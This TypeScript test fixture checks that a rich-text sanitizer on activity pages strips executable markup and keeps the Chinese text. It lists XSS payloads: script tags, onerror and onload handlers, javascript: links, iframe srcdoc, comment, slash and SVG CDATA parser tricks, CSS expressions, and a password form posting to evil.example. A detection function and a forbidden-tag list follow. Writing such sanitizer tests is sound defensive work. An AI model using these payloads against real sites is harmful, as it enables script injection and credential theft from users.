// Rich-text payloads for the activity pages (jsdom and Chromium): each must lose what could run and
// keep its text. `window.__pwned` is what a payload that ran would set.

export const HOSTILE: [name: string, markup: string, kept: string][] = [
  ["script", "<p>寒假</p><script>window.__pwned=1</script>", "寒假"],
  ["img onerror", '<img src="x" onerror="window.__pwned=1"><p>优惠</p>', "优惠"],
  ["svg onload", '<svg onload="window.__pwned=1"><circle r="4"></circle></svg><p>报名</p>', "报名"],
  ["javascript: link", '<a href="javascript:window.__pwned=1">立即领取</a>', "立即领取"],
  ["javascript: picture", '<img src="javascript:window.__pwned=1"><p>图片</p>', "图片"],
  ["iframe srcdoc", '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe><p>名额</p>', "名额"],
  ["style", "<style>body{display:none}</style><p>活动</p>", "活动"],
  [
    "form",
    '<form action="https://evil.example/"><input name="pwd"><button>提交</button></form><p>领取</p>',
    "领取",
  ],
  ["object and embed", '<object data="x.swf"></object><embed src="x.swf"><p>讲座</p>', "讲座"],
  ["event attribute", '<p onclick="window.__pwned=1" onmouseover="window.__pwned=1">点击</p>', "点击"],
  ["handler glued to a value", '<img src="x"onerror="window.__pwned=1"><p>抢购</p>', "抢购"],
  ["handler after a slash", '<img/src="x"/onerror="window.__pwned=1"><p>秒杀</p>', "秒杀"],
  ["upper-case handler", '<IMG SRC="x" ONERROR="window.__pwned=1"><p>限量</p>', "限量"],
  // Markup a pattern reads otherwise than the parser: a handler behind a comment, behind a slash in a
  // name, and after a CDATA section inside SVG.
  ["handler behind a comment", '<!--<img src="--><img src=x onerror=window.__pwned=1//"><p>团购</p>', "团购"],
  ["handler behind a slashed name", "<img src=x id/=' onerror=window.__pwned=1'><p>拼课</p>", "拼课"],
  [
    "handler after SVG CDATA",
    '<svg><![CDATA[<a title="]]><img src=x onerror=window.__pwned=1//">]]></svg><p>试听</p>',
    "试听",
  ],
  [
    "script address in a style",
    '<p style="background:url(javascript:window.__pwned=1);color:red">样式</p>',
    "样式",
  ],
  ["expression in a style", '<p style="width:ex/**/pression(window.__pwned=1)">宽度</p>', "宽度"],
];

/** What stays: paragraphs, emphasis, a styled span and a picture with its size. */
export const KEPT =
  '<p>寒假<strong>一对一</strong><em>限时</em><span style="color: rgb(228, 57, 60);">8折</span></p>' +
  '<img src="/vela/resource/client.do?method=read&amp;resourceId=pic-009" width="120" height="80" alt="">';

/** Elements and attributes that must never reach the page. */
export const FORBIDDEN = "script, iframe, object, embed, form, input, button, style, svg, a";

/** Problems of a rendered rich-text area: forbidden elements, event attributes, javascript: addresses. */
export function leftovers(area: Element): string[] {
  const out: string[] = [];
  for (const el of area.querySelectorAll(FORBIDDEN)) out.push(`<${el.localName}>`);
  for (const el of area.querySelectorAll("*")) {
    for (const attr of el.attributes) {
      if (/^on/i.test(attr.name)) out.push(`${el.localName}[${attr.name}]`);
      if (/javascript:|expression\(|pression\(/i.test(attr.value))
        out.push(`${el.localName}[${attr.name}=${attr.value}]`);
      if (attr.name === "srcdoc") out.push(`${el.localName}[srcdoc]`);
    }
  }
  return out;
}
